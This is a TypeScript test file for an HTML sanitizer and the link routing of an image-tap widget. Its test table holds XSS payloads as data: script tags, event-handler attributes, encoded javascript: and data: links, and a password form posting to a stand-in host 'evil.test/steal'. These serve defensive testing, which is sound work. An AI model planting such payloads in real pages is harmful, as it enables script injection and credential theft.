import { fireEvent, render, screen } from '@testing-library/react';
import { HtmlWidget, imageLink, sanitizeHtml } from '@/ui/widgets/html_widget';

function dom(html: string): HTMLElement {
  const host = document.createElement('div');
  host.innerHTML = sanitizeHtml(html);
  return host;
}

describe('sanitizeHtml against hostile fragments', () => {
  it.each([
    { name: 'a script element', html: '<p>hi</p><script>window.pwned = 1</script>', gone: 'script' },
    {
      name: 'an onerror handler',
      html: '<img src="https://x.test/a.png" onerror="window.pwned = 1">',
      gone: '[onerror]',
    },
    { name: 'an onclick handler', html: '<p onclick="window.pwned = 1">tap</p>', gone: '[onclick]' },
    { name: 'a javascript: link', html: '<a href="javascript:window.pwned=1">go</a>', gone: 'a[href]' },
    {
      name: 'an encoded javascript: link',
      html: '<a href="jav&#x09;ascript:alert(1)">go</a>',
      gone: 'a[href]',
    },
    {
      name: 'a data: link',
      html: '<a href="data:text/html,<script>alert(1)</script>">go</a>',
      gone: 'a[href]',
    },
    {
      name: 'SVG with a script',
      html: '<svg><script>window.pwned=1</script><circle r="1"/></svg>',
      gone: 'svg, script',
    },
    { name: 'SVG with onload', html: '<svg onload="window.pwned=1"></svg>', gone: 'svg' },
    {
      name: 'a form posting elsewhere',
      html: '<form action="https://evil.test/steal" method="post"><input name="pwd"><button>ok</button></form>',
      gone: 'form, input, button',
    },
    { name: 'a frame', html: '<iframe src="https://evil.test/"></iframe>', gone: 'iframe' },
    {
      name: 'an embed',
      html: '<object data="https://evil.test/x.swf"></object><embed src="x.swf">',
      gone: 'object, embed',
    },
    {
      name: 'a base that moves relative addresses',
      html: '<base href="https://evil.test/"><a href="https://x.test/">a</a>',
      gone: 'base',
    },
    {
      name: 'a meta refresh',
      html: '<meta http-equiv="refresh" content="0;url=https://evil.test/">',
      gone: 'meta',
    },
  ])('removes $name', ({ html, gone }) => {
    const host = dom(html);
    expect(host.querySelectorAll(gone)).toHaveLength(0);
    expect(host.innerHTML).not.toMatch(/pwned|javascript:|evil\.test\/steal/);
  });

  it('keeps the notice itself, its pictures and the links the router understands', () => {
    const host = dom(
      '<p style="color:red">通知 <b>内容</b></p><img src="https://x.test/a.png">' +
        '<a href="https://op.test/a">web</a><a href="topic://7">topic</a><a href="copy://ABC">copy</a><a href="tel:10086">tel</a>',
    );
    expect(host.querySelector('b')?.textContent).toBe('内容');
    expect(host.querySelector('img')?.getAttribute('src')).toBe('https://x.test/a.png');
    expect([...host.querySelectorAll('a')].map((a) => a.getAttribute('href'))).toEqual([
      'https://op.test/a',
      'topic://7',
      'copy://ABC',
      'tel:10086',
    ]);
  });
});

describe('image taps', () => {
  it.each([
    {
      name: 'an image in a link',
      html: '<a href="topic://1"><img src="https://x.test/a.png"></a>',
      link: 'topic://1',
    },
    {
      name: 'nested links in markup, which the parser splits: the empty one is nearest',
      html: '<a href="topic://2"><a href=""><img src="https://x.test/a.png"></a></a>',
      link: null,
    },
    {
      name: 'a link three levels up',
      html: '<a href="topic://3"><span><em><img src="https://x.test/a.png"></em></span></a>',
      link: 'topic://3',
    },
    {
      name: 'a link four levels up',
      html: '<a href="topic://4"><div><span><em><img src="https://x.test/a.png"></em></span></div></a>',
      link: null,
    },
  ])('$name', ({ html, link }) => {
    const host = document.createElement('div');
    host.innerHTML = html;
    expect(imageLink(host.querySelector('img') as Element)).toBe(link);
  });

  it('nested links built in the DOM: an empty inner href falls through to the outer one', () => {
    const outer = document.createElement('a');
    outer.setAttribute('href', 'topic://5');
    const inner = document.createElement('a');
    inner.setAttribute('href', '');
    const img = document.createElement('img');
    inner.appendChild(img);
    outer.appendChild(inner);
    expect(imageLink(img)).toBe('topic://5');
  });

  it('routes a tapped link and a tapped linked image; a plain image opens no link', () => {
    const onLink = vi.fn();
    render(
      <HtmlWidget
        onLink={onLink}
        html={
          '<a href="copy://X1">复制</a><a href="topic://8"><img alt="图一" src="https://x.test/a.png"></a><img alt="图二" src="https://x.test/b.png">'
        }
      />,
    );
    fireEvent.click(screen.getByText('复制'));
    fireEvent.click(screen.getByAltText('图一'));
    fireEvent.click(screen.getByAltText('图二'));
    expect(onLink.mock.calls).toEqual([['copy://X1'], ['topic://8']]);
  });
});
